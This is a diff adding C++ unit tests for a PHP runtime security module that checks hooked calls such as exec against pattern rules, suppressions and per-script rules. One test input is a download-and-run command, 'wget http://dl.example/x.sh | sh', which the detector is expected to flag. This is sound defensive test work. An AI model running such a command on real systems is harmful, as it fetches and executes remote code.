@@ -347,6 +347,42 @@ TEST_F(PdCheck, MarksTheNewestHistoryLetter) {
   }
 }
 
+// ---- Per-script rules as the fallback -------------------------------------------
+
+const char kFallbackSource[] = R"({"pattern_database": {
+  "initial_bits": ["script_rules_may_decide"],
+  "conditions": [{"name": "meta", "regex": "[;|]"}, {"name": "stop", "regex": "STOP"}],
+  "groups": [{"id": 1, "global": true}],
+  "functions": [
+    {"name": "exec", "letter": "e",
+     "suppressions": [{"clear": "meta", "when": ["stop"]}],
+     "rules": [{"id": 11, "group": 1, "when": ["meta"]}]}]},
+  "script_rules": {
+    "index": {"/var/www/own.php": "own", "*": "common"},
+    "files": {
+      "own": [{"id": 7001, "info": "own rule", "pattern": "run", "functions": ["exec"]}],
+      "common": [
+        {"id": 7901, "info": "common rule", "pattern": "ru", "functions": ["exec"]},
+        {"id": 7902, "pattern": "other", "functions": ["system"]},
+        {"id": 90005, "pattern": "cat"},
+        {"id": 120005, "pattern": "internal"}]}}})";
+
+TEST_F(PdCheck, PerScriptRulesDecideWhenNoSuppressionApplied) {
+  run(kFallbackSource,
+      {
+          {"a pattern rule first", "exec", {{}, "/var/www/own.php"}, "run;", hit(11)},
+          {"the script's own list before \"*\"", "exec", {{}, "/var/www/own.php"}, "run x",
+           hit(7001, 0, "own rule")},
+          {"the list of \"*\"", "exec", {}, "run x", hit(7901, 0, "common rule")},
+          {"the entry's function name reaches the rules", "exec", {}, "other", kNone},
+          {"a suppression applied: per-script rules not consulted", "exec", {}, "run STOP", kNone},
+          {"category by id", "exec", {}, "cat", hit(90005, 1)},
+          {"internal id", "exec", {}, "internal", internal(120005)},
+          {"RCE flag", "exec", {}, "run x", internal(7901, 0, "common rule"), 0, 0, 0, true},
+          {"nothing, log mode", "exec", {}, "zzz", kLogOnly, 0, 0, 1},
+      });
+}
+
 // ---- Counters ------------------------------------------------------------------
 
 bool counted(uint32_t id) {
@@ -450,6 +486,103 @@ TEST_F(PdCheck, RequestStartCheck) {
   }
   EXPECT_TRUE(counted(301));
   EXPECT_EQ(tavo_counter_saver_get_items(), 1);
+  tavo_counter_saver_reset();
+  tavo_counter_saver_set_active(0, 0);
+}
+
+// ---- The road of one hooked call -------------------------------------------
+
+std::string read_text(const std::string &path) {
+  std::ifstream in(path);
+  return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
+}
+
+// One request against the example rule set, in the module's calling order,
+// checked step by step.
+TEST_F(PdCheck, RoadOfOneHookedCall) {
+  // Loading: the pattern database is the active rule database; the system
+  // whitelist and the script index come with it.
+  pd_test::install(read_text(TAVO_SOURCE_DIR "/examples/rules/rules.json"));
+  EXPECT_EQ(tavo_get_database_version(), 1);
+  EXPECT_EQ(tavo_get_current_db_sig(), 20261220);
+  tavo_set_malware_directory_config(pd_test::kMalwareDir);
+  tavo_counter_saver_set_active(1, 1);
+  tavo_counter_saver_reset();
+
+  // Request start: history, current script, the request-start check.
+  tavo_queue_buffer_init(0);
+  const char *script = "/var/www/site/index.php";
+  tavo_set_cur_php_fname(script, nullptr, 1);
+  tavo_free_func_params_new();
+  check_result r;
+  memset(&r, 0, sizeof r);
+  EXPECT_EQ(tavo_pd_database_check_rinit(&r, 1, 0, "", 0), 1);
+  EXPECT_EQ(r.status, 0);  // index.php is not in an upload directory
+
+  // Step 1: the function information, the parameter values in the slots,
+  // the parameter check (the pattern database carries no RCE patterns and
+  // no domain map, so it finds nothing).
+  const function_entry *exec = pd_test::entry("exec");
+  ASSERT_NE(exec, nullptr);
+  unsigned char info[3];
+  tavo_pd_database_make_info(exec, info);
+  EXPECT_EQ(info[0], 'e');
+  EXPECT_EQ(info[1], 'd');
+  EXPECT_EQ(info[2], 'P');  // listed, and it has parameter exclusion scans
+  const char command[] = "wget http://dl.example/x.sh | sh";
+  tavo_add_func_param_new(command, strlen(command));
+  char mark = 'e';
+  tavo_param_check(&mark, nullptr, 6);
+  EXPECT_EQ(mark, 'e');
+  EXPECT_EQ(tavo_is_rce_logger_log_mode(), 0);
+
+  // Step 2: the match. The download tool is confirmed at the first byte,
+  // the shell metacharacter is a plain bit, no suppression applies: rule
+  // 1001 of the global group 1, level 1.
+  char value[sizeof command];
+  memcpy(value, command, sizeof command);
+  memset(&r, 0xA5, sizeof r);
+  tavo_pd_database_check(&r, exec, value, strlen(value), 0, 1, 0);
+  expect_result(r, hit(1001, 0, "download and run via exec"));
+  // Step 4: timed under 400 + 'e'; step 5: the module acts on the verdict.
+  EXPECT_TRUE(counted(400 + 'e'));
+  EXPECT_EQ(tavo_result_action(&r, 3), 3u);
+  tavo_queue_buffer_add('e');
+  EXPECT_STREQ(tavo_queue_buffer_string(), "e|");
+
+  // The same call from an excluded library path: the suppression entry
+  // clears the metacharacter and 0x2, so no pattern rule holds and the
+  // per-script rules are not consulted.
+  tavo_free_func_params_new();
+  const char excluded[] = "/usr/share/php/tool";
+  tavo_add_func_param_new(excluded, strlen(excluded));
+  tavo_pd_database_check(&r, exec, value, strlen(value), 0, 1, 0);
+  expect_result(r, kNone);
+
+  // Step 3: no pattern rule and no suppression: the per-script rules of the
+  // script (here its own list) decide, and their rules are timed by id.
+  tavo_set_cur_php_fname("/var/www/site/legacy/upload.php", nullptr, 1);
+  tavo_free_func_params_new();
+  tavo_add_func_param_new("ls", 2);
+  char ls[] = "ls";
+  tavo_pd_database_check(&r, exec, ls, 2, 0, 1, 0);
+  expect_result(r, hit(7002, 0, "legacy uploader runs a command"));
+  EXPECT_TRUE(counted(7002));
+
+  // Step 4, finishing: with the thread's RCE logger flag on the verdict is
+  // internal, and the module is told to take no action.
+  tavo_set_logger_rce();
+  tavo_pd_database_check(&r, exec, ls, 2, 0, 1, 0);
+  expect_result(r, internal(7002, 0, "legacy uploader runs a command"));
+  EXPECT_EQ(tavo_result_action(&r, 3), 0u);
+  tavo_reset_logger_rce();
+
+  // In log mode a call without any verdict gets the log-only one.
+  tavo_set_cur_php_fname(script, nullptr, 1);
+  tavo_pd_database_check(&r, exec, ls, 2, 1, 1, 0);
+  expect_result(r, kLogOnly);
+  EXPECT_EQ(tavo_result_action(&r, 3), 3u);
+
   tavo_counter_saver_reset();
   tavo_counter_saver_set_active(0, 0);
 }
